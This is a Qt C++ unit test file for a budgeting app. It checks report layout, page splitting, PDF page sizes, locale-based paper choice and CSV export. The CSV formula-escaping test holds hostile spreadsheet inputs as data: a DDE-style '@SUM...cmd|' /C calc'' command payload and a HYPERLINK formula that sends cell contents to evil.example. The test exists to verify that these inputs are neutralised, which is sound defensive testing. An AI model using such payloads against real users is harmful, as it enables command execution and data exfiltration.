/*
 * Tests report building, paging, PDF output, paper choice and CSV export. The budget tests fill a
 * TBudgetFixture with categories and transactions, load the module's month data in a set order,
 * and build a TReport with BudgetReports. They paint that report through TReportPainter onto a
 * TRecordingDevice, whose ReadingLines give each printed line as its cells joined by '|'. The
 * paging tests use NumberedReport for numbered rows and PaintAll to record every page, then check
 * that rows are split across pages with none lost or repeated. The CSV tests feed a
 * QStandardItemModel to CsvExport and compare exact text, including CRLF row ends, quoting and the
 * apostrophe put before formula-like text.
 */
#include "BudgetColumns.h"
#include "BudgetReports.h"
#include "CsvExport.h"
#include "ReportPaper.h"
#include "TBudgetFixture.h"
#include "TRecordingDevice.h"
#include "TReportPainter.h"

#include <QBuffer>
#include <QPdfWriter>
#include <QRegularExpression>
#include <QStandardItemModel>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QTest>

namespace {

// A fixed print time; under the US English locale it prints as 3/18/2026 2:05 PM in the headers.
const QDateTime PrintedAt(QDate(2026, 3, 18), QTime(14, 5));
const QLocale English(QLocale::English, QLocale::UnitedStates);

/// A report of `rows` numbered rows on A4, as the painter gets it.
TReport NumberedReport(int rows)
{
    TReport report;
    report.title = QStringLiteral("Numbers");
    report.heading = QStringLiteral("Numbers");
    report.printedAt = PrintedAt;
    report.columns = {TReportColumn{QStringLiteral("Row"), 20, 96, Qt::AlignLeft}};
    for (int row = 1; row <= rows; ++row)
        report.rows.append({QStringLiteral("row %1").arg(row)});
    // The totals caption gives the last page a Totals: line, which pagesHoldEveryRowOnce looks
    // for.
    report.totalsCaption = TReportColumn{QStringLiteral("Totals:"), 424, 96, Qt::AlignRight};
    return report;
}

/// Every page of `report` as recorded: each page's texts.
QList<TRecordingDevice*> PaintAll(const TReportPainter& painter, QList<std::shared_ptr<TRecordingDevice>>& keep)
{
    QList<TRecordingDevice*> pages;
    // A device used only to ask PageCount how many pages the report needs on this paper.
    auto probe = std::make_shared<TRecordingDevice>(painter.Report().pageSize);
    const int count = painter.PageCount(*probe);
    for (int index = 0; index < count; ++index) {
        auto device = std::make_shared<TRecordingDevice>(painter.Report().pageSize);
        // Any failed page makes the whole result empty, so the caller's page-count comparison
        // fails.
        if (!painter.PaintPage(*device, index))
            return {};
        // The shared pointers in keep own the devices, so the raw pointers returned stay valid
        // after this function returns, for as long as keep lives.
        keep.append(device);
        pages.append(device.get());
    }
    return pages;
}

/// The rows ("row N") a recorded page shows.
QStringList RowsOn(const TRecordingDevice& page)
{
    QStringList rows;
    for (const auto& text : page.Texts()) {
        // Only texts starting with "row " count; the title, the column header Row and the page
        // footers are left out.
        if (text.text.startsWith(QStringLiteral("row ")))
            rows.append(text.text);
    }
    return rows;
}

} // namespace

class TestReports : public QObject
{
    Q_OBJECT

private Q_SLOTS:
    void initTestCase()
    {
        // Test mode keeps standard paths away from the user's own folders, and the US English
        // locale fixes the date, time and number formats that every expected line depends on.
        QStandardPaths::setTestModeEnabled(true);
        QLocale::setDefault(English);
    }

    void transactionsReportShowsTheGridsRowsInItsOrder()
    {
        TBudgetFixture fixture;
        Tdm& module = *fixture.module;
        const int home = fixture.AddCategoryRow(QStringLiteral("Home"), TransactionType::Expense);
        const int salary = fixture.AddCategoryRow(QStringLiteral("Salary"), TransactionType::Income);
        fixture.AddTransactionRow(QDate(2026, 3, 1), TransactionType::Expense, 1250, home, QStringLiteral("rent"));
        fixture.AddTransactionRow(QDate(2026, 3, 3), TransactionType::Income, 2000, salary, QStringLiteral("pay"));
        fixture.AddTransactionRow(QDate(2026, 3, 9), TransactionType::Expense, 80.5, home, QStringLiteral("rent fee"));
        fixture.AddTransactionRow(QDate(2026, 3, 12), TransactionType::Refund, 10, home, QStringLiteral("rent back"));
        // An April row, outside the month loaded below, so it must not appear.
        fixture.AddTransactionRow(QDate(2026, 4, 1), TransactionType::Expense, 1250, home, QStringLiteral("rent"));
        module.Categories().LoadCategories();
        module.Period().SetMonth(QDate(2026, 3, 18));
        module.Transactions().LoadMonthTransactions(0);
        // The search keeps the three March rows whose notes contain rent and filters out pay.
        module.Transactions().SetSearchText(QStringLiteral("rent"));
        module.Transactions().SortTransactions(QStringLiteral("outflow;tid"), false);
        TDataSet& month = module.Transactions().tmTransactions;
        month.First();
        // The current record is saved to check that building the report leaves the grid's cursor
        // where it was.
        const int current = month.RecNo();

        const QString period = BudgetReports::PeriodText(QDate(2026, 3, 18), QDate(), QStringLiteral("rent"));
        const TReportPainter painter(BudgetReports::TransactionsReport(month, period, PrintedAt));
        QCOMPARE(painter.Report().title, QStringLiteral("Transactions Report"));
        TRecordingDevice page(painter.Report().pageSize);
        QVERIFY(painter.PaintPage(page, 0));
        // The rows run in rising Out order: the refund with no Out, then 80.50, then 1,250.00. The
        // totals add the printed rows: In is the 10.00 refund, and Out is 1,250.00 + 80.50 =
        // 1,330.50.
        QCOMPARE(page.ReadingLines(), QStringList({
                                          "Transactions|3/18/2026 2:05 PM",
                                          "March, 2026, search for \"rent\"",
                                          "Date|Category|Notes|In|Out",
                                          "3/12/2026|Home|rent back|10.00",
                                          "3/9/2026|Home|rent fee|80.50",
                                          "3/1/2026|Home|rent|1,250.00",
                                          "Totals:|10.00|1,330.50",
                                          "Page 1 of 1",
                                      }));
        // Reading the rows moved nothing the grid follows.
        QCOMPARE(month.RecNo(), current);
    }

    void categorySummaryCountsThePrintedRows()
    {
        TBudgetFixture fixture;
        Tdm& module = *fixture.module;
        const int food = fixture.AddCategoryRow(QStringLiteral("Food"), TransactionType::Expense);
        fixture.AddCategoryRow(QStringLiteral("Fuel"), TransactionType::Expense);
        const int salary = fixture.AddCategoryRow(QStringLiteral("Salary"), TransactionType::Income);
        fixture.AddTransactionRow(QDate(2026, 3, 2), TransactionType::Expense, 12.5, food);
        fixture.AddTransactionRow(QDate(2026, 3, 3), TransactionType::Expense, 40, food);
        fixture.AddTransactionRow(QDate(2026, 3, 4), TransactionType::Refund, 2.5, food);
        fixture.AddTransactionRow(QDate(2026, 3, 5), TransactionType::Income, 1999.99, salary);
        // A February income, outside the March totals loaded below.
        fixture.AddTransactionRow(QDate(2026, 2, 5), TransactionType::Income, 7, salary);
        module.Categories().LoadCategories();
        module.Period().SetMonth(QDate(2026, 3, 1));
        module.Categories().LoadCategoryTotals(0);
        TDataSet& totals = module.Categories().quCategories;
        // The checks below use contains rather than positions, so only the Totals line's place
        // matters.
        totals.Sort(CategoryColumns::name, false);

        const TReportPainter painter(BudgetReports::CategorySummaryReport(
            totals, BudgetReports::PeriodText(QDate(2026, 3, 1), QDate(), QString()), PrintedAt));
        QCOMPARE(painter.Report().title, QStringLiteral("Monthly Summary by Categories"));
        TRecordingDevice page(painter.Report().pageSize);
        QVERIFY(painter.PaintPage(page, 0));
        const QStringList lines = page.ReadingLines();
        QCOMPARE(lines.mid(0, 3), QStringList({"Monthly Summary by Categories|3/18/2026 2:05 PM", "March, 2026",
                                               "Category|Type|Count|In|Out"}));
        // Food has two expenses, 12.50 + 40 = 52.50 Out, plus the 2.50 refund as In, which makes 3
        // rows counted.
        QVERIFY2(lines.contains("Food|Expense|3|2.50|52.50"), qPrintable(lines.join('\n')));
        // A category without transactions this month: blank Count, In and Out.
        QVERIFY2(lines.contains("Fuel|Expense"), qPrintable(lines.join('\n')));
        // Salary counts only the March pay; the February 7 falls outside the month.
        QVERIFY2(lines.contains("Salary|Income|1|1,999.99"), qPrintable(lines.join('\n')));
        // This is the line before the page footer: the count is 3 + 1 = 4, In is 2.50 + 1,999.99 =
        // 2,002.49, and Out is 52.50.
        QCOMPARE(lines.at(lines.size() - 2), QStringLiteral("Totals:|4|2,002.49|52.50"));
    }

    void emptyListPrintsHeadersAndBlankTotals()
    {
        TBudgetFixture fixture;
        Tdm& module = *fixture.module;
        // No categories or transactions are added, so the month loads empty.
        module.Period().SetMonth(QDate(2026, 3, 1));
        module.Transactions().LoadMonthTransactions(0);
        const TReportPainter painter(BudgetReports::TransactionsReport(module.Transactions().tmTransactions,
                                                                       QStringLiteral("March, 2026"), PrintedAt));
        // Built without a page size, unlike the devices in the other tests.
        TRecordingDevice page;
        QCOMPARE(painter.PageCount(page), 1);
        QVERIFY(painter.PaintPage(page, 0));
        // The headers and an empty Totals: line still print, on a single page.
        QCOMPARE(page.ReadingLines(), QStringList({"Transactions|3/18/2026 2:05 PM", "March, 2026",
                                                   "Date|Category|Notes|In|Out", "Totals:", "Page 1 of 1"}));
    }

    void pagesHoldEveryRowOnce_data()
    {
        QTest::addColumn<int>("rows");
        QTest::addColumn<int>("pages");
        // Even a report with no rows takes one page, so its headers and totals still print.
        QTest::newRow("no rows") << 0 << 1;
        QTest::newRow("one row") << 1 << 1;
        // An A4 page holds 52 rows under its headers.
        QTest::newRow("200 rows") << 200 << 4;
    }

    void pagesHoldEveryRowOnce()
    {
        QFETCH(int, rows);
        QFETCH(int, pages);
        const TReport report = NumberedReport(rows);
        const TReportPainter painter(report);
        QList<std::shared_ptr<TRecordingDevice>> keep;
        const QList<TRecordingDevice*> painted = PaintAll(painter, keep);
        // PaintAll returns an empty list when any page fails, and this comparison catches that.
        QCOMPARE(int(painted.size()), pages);

        QStringList printed;
        for (int index = 0; index < painted.size(); ++index) {
            const TRecordingDevice& page = *painted.at(index);
            // Each page repeats the title and column header and numbers itself against the total
            // page count.
            QVERIFY(page.Shows(QStringLiteral("Page %1 of %2").arg(index + 1).arg(pages)));
            QVERIFY(page.Shows(QStringLiteral("Numbers")));
            QVERIFY(page.Shows(QStringLiteral("Row")));
            // Totals: prints on the last page only.
            QCOMPARE(page.Shows(QStringLiteral("Totals:")), index == pages - 1);
            printed += RowsOn(page);
        }
        QStringList all;
        for (const QStringList& row : report.rows)
            all += row;
        // Joined in page order, the printed rows must equal the report's rows exactly, with none
        // lost, none repeated and their order kept.
        QCOMPARE(printed, all);
    }

    void secondOfThreePages()
    {
        QList<std::shared_ptr<TRecordingDevice>> keep;
        // Rows per page are measured from a full first page instead of being hard-coded; at 52 per
        // page the report below has 105 rows.
        const int perPage = int(RowsOn(*PaintAll(TReportPainter(NumberedReport(200)), keep).constFirst()).size());
        const TReportPainter painter(NumberedReport(2 * perPage + 1));
        const QList<TRecordingDevice*> pages = PaintAll(painter, keep);
        QCOMPARE(pages.size(), 3);
        QVERIFY(pages.at(1)->Shows(QStringLiteral("Page 2 of 3")));
        QCOMPARE(RowsOn(*pages.at(1)).constFirst(), QStringLiteral("row %1").arg(perPage + 1));
        // The third page holds only the one row left over.
        QCOMPARE(RowsOn(*pages.at(2)), QStringList{QStringLiteral("row %1").arg(2 * perPage + 1)});
    }

    void pdfHasOnePagePerReportPage_data()
    {
        QTest::addColumn<int>("rows");
        QTest::addColumn<int>("paper");
        QTest::newRow("A4, one row") << 1 << int(QPageSize::A4);
        QTest::newRow("Letter, 200 rows") << 200 << int(QPageSize::Letter);
    }

    void pdfHasOnePagePerReportPage()
    {
        QFETCH(int, rows);
        QFETCH(int, paper);
        TReport report = NumberedReport(rows);
        report.pageSize = QPageSize::PageSizeId(paper);
        const TReportPainter painter(report);
        QBuffer buffer;
        buffer.open(QIODevice::WriteOnly);
        int expected = 0;
        {
            // The writer lives only in this block, so it is gone before the buffer is read.
            QPdfWriter writer(&buffer);
            writer.setPageSize(QPageSize(report.pageSize));
            // Zero margins leave the whole sheet of paper to the painter.
            writer.setPageMargins(QMarginsF(0, 0, 0, 0));
            // The page count asked of the PDF writer must match both the pages written and the
            // count on a recording device with the same paper.
            expected = painter.PageCount(writer);
            QVERIFY(painter.Print(writer));
        }
        QVERIFY(buffer.data().startsWith("%PDF"));
        // Page objects are plain dictionaries in the file; only their contents are compressed.
        const int pages = int(buffer.data().count("/Type /Page\n") + buffer.data().count("/Type /Page\r"));
        QCOMPARE(pages, expected);
        TRecordingDevice probe(report.pageSize);
        QCOMPARE(expected, painter.PageCount(probe));
        // Every page has the paper's size, in points.
        const QSizeF points = QPageSize(report.pageSize).size(QPageSize::Point);
        // Matches each page's box and captures its width and height in points; for example, Letter
        // is 612 by 792.
        const QRegularExpression mediaBox(QStringLiteral("/MediaBox \\[0 0 ([0-9.]+) ([0-9.]+)\\]"));
        int boxes = 0;
        for (auto match = mediaBox.globalMatch(QString::fromLatin1(buffer.data())); match.hasNext(); ++boxes) {
            const QRegularExpressionMatch box = match.next();
            QCOMPARE(qRound(box.captured(1).toDouble()), qRound(points.width()));
            QCOMPARE(qRound(box.captured(2).toDouble()), qRound(points.height()));
        }
        // There is one box per page, so every page's size was checked.
        QCOMPARE(boxes, expected);
    }

    void periodText_data()
    {
        QTest::addColumn<QDate>("shown");
        QTest::addColumn<QDate>("day");
        QTest::addColumn<QString>("search");
        QTest::addColumn<QString>("text");
        // With no day the text names the month; a day replaces the month, and a search adds its
        // text in quotes.
        QTest::newRow("month") << QDate(2026, 12, 5) << QDate() << QString() << "December, 2026";
        QTest::newRow("day") << QDate(2026, 12, 5) << QDate(2026, 12, 5) << QString() << "12/5/2026";
        QTest::newRow("month searched") << QDate(2026, 3, 1) << QDate() << "rent"
                                        << "March, 2026, search for \"rent\"";
        QTest::newRow("day searched") << QDate(2026, 3, 1) << QDate(2026, 3, 9) << "a b"
                                      << "3/9/2026, search for \"a b\"";
    }

    void periodText()
    {
        QFETCH(QDate, shown);
        QFETCH(QDate, day);
        QFETCH(QString, search);
        QFETCH(QString, text);
        QCOMPARE(BudgetReports::PeriodText(shown, day, search), text);
    }

    void paperFollowsTheLocale_data()
    {
        QTest::addColumn<QLocale>("locale");
        QTest::addColumn<int>("designed");
        QTest::addColumn<int>("paper");
        const QLocale us(QLocale::English, QLocale::UnitedStates);
        const QLocale germany(QLocale::German, QLocale::Germany);
        const QLocale britain(QLocale::English, QLocale::UnitedKingdom);
        // The US locale gets Letter whatever the design, while Germany and Britain get A4, even
        // for a report designed on Letter.
        QTest::newRow("A4 report in the US") << us << int(QPageSize::A4) << int(QPageSize::Letter);
        QTest::newRow("Letter report in the US") << us << int(QPageSize::Letter) << int(QPageSize::Letter);
        QTest::newRow("Letter report in Germany") << germany << int(QPageSize::Letter) << int(QPageSize::A4);
        QTest::newRow("A4 report in Britain") << britain << int(QPageSize::A4) << int(QPageSize::A4);
    }

    void paperFollowsTheLocale()
    {
        QFETCH(QLocale, locale);
        QFETCH(int, designed);
        QFETCH(int, paper);
        QCOMPARE(int(ReportPaper::PageSizeFor(QPageSize::PageSizeId(designed), locale)), paper);
    }

    void csvQuotesWhatNeedsIt()
    {
        QStandardItemModel model(0, 3);
        // The comma in this header makes it quoted, as it would any field below.
        model.setHorizontalHeaderLabels({"Date", "Notes, short", "Out"});
        model.appendRow(
            {new QStandardItem("3/1/2026"), new QStandardItem("say \"hi\""), new QStandardItem("1.234,56")});
        model.appendRow({new QStandardItem("3/2/2026"), new QStandardItem("two\nlines"), new QStandardItem("")});
        model.appendRow({new QStandardItem("3/3/2026"), new QStandardItem(" Café "), new QStandardItem("12.50")});
        // Fields with a comma, a quote, a line break or blanks at either end are quoted, with
        // inner quotes doubled; an empty field is written as nothing, and every row ends with
        // CRLF.
        QCOMPARE(CsvExport::ToCsv(model), QStringLiteral("Date,\"Notes, short\",Out\r\n"
                                                         "3/1/2026,\"say \"\"hi\"\"\",\"1.234,56\"\r\n"
                                                         "3/2/2026,\"two\nlines\",\r\n"
                                                         "3/3/2026,\" Café \",12.50\r\n"));
        // The column list picks columns 2 and then 0, in that order, headers included.
        QCOMPARE(CsvExport::ToCsv(model, {2, 0}),
                 QStringLiteral("Out,Date\r\n\"1.234,56\",3/1/2026\r\n,3/2/2026\r\n12.50,3/3/2026\r\n"));
    }

    void csvWritesFormulasAsText_data()
    {
        QTest::addColumn<QString>("notes");
        QTest::addColumn<QString>("written");
        // Text starting with =, @, +, -, a tab, a carriage return, or blanks before = gets a
        // leading apostrophe, so a spreadsheet reads it as text.
        QTest::newRow("sum") << "=1+1"
                             << "'=1+1";
        QTest::newRow("command") << "@SUM(1+1)*cmd|' /C calc'!A0"
                                 << "'@SUM(1+1)*cmd|' /C calc'!A0";
        // After the apostrophe the usual quoting still applies: this text holds quotes and a
        // comma, so it is quoted and its quotes are doubled.
        QTest::newRow("link") << "=HYPERLINK(\"http://evil.example/?x=\"&A1,\"click\")"
                              << "\"'=HYPERLINK(\"\"http://evil.example/?x=\"\"&A1,\"\"click\"\")\"";
        QTest::newRow("plus") << "+49 30 1234"
                              << "'+49 30 1234";
        QTest::newRow("minus as text") << "-12.50"
                                       << "'-12.50";
        QTest::newRow("tab") << "\t=1+1"
                             << "'\t=1+1";
        // The carriage return also forces quotes around the prefixed text.
        QTest::newRow("carriage return") << "\r=1+1"
                                         << "\"'\r=1+1\"";
        QTest::newRow("blanks first") << "  =1+1"
                                      << "'  =1+1";
        // An = or @ inside the text, not at its start, leaves the text as written.
        QTest::newRow("plain") << "bakery = good"
                               << "bakery = good";
        QTest::newRow("e-mail") << "ann@example.org"
                                << "ann@example.org";
    }

    void csvWritesFormulasAsText()
    {
        QFETCH(QString, notes);
        QFETCH(QString, written);
        QStandardItemModel model(0, 2);
        model.setHorizontalHeaderLabels({"Notes", "Out"});
        auto* amount = new QStandardItem;
        // A real double rather than text, so the -12.5 written below gets no prefix, unlike the
        // text -12.50.
        amount->setData(-12.5, Qt::EditRole);
        model.appendRow({new QStandardItem(notes), amount});
        // The program's own negative number stays a number.
        QCOMPARE(CsvExport::ToCsv(model), QStringLiteral("Notes,Out\r\n") + written + QStringLiteral(",-12.5\r\n"));
    }

    void csvFileIsUtf8OrNothing()
    {
        QTemporaryDir dir;
        const QString fileName = dir.filePath(QStringLiteral("out.csv"));
        QString error;
        // é is written as its two UTF-8 bytes, with no byte order mark in front.
        QVERIFY(CsvExport::WriteFile(fileName, QStringLiteral("Café,1\r\n"), error));
        QFile file(fileName);
        QVERIFY(file.open(QIODevice::ReadOnly));
        QCOMPARE(file.readAll(), QByteArray("Caf\xc3\xa9,1\r\n"));

        // A path inside a folder that does not exist makes the write fail.
        const QString missing = dir.filePath(QStringLiteral("no such folder/out.csv"));
        QVERIFY(!CsvExport::WriteFile(missing, QStringLiteral("x"), error));
        QVERIFY(!error.isEmpty());
        // A failed write returns a message and leaves no file behind.
        QVERIFY(!QFile::exists(missing));
    }
};

QTEST_MAIN(TestReports)
#include "tst_reports.moc"
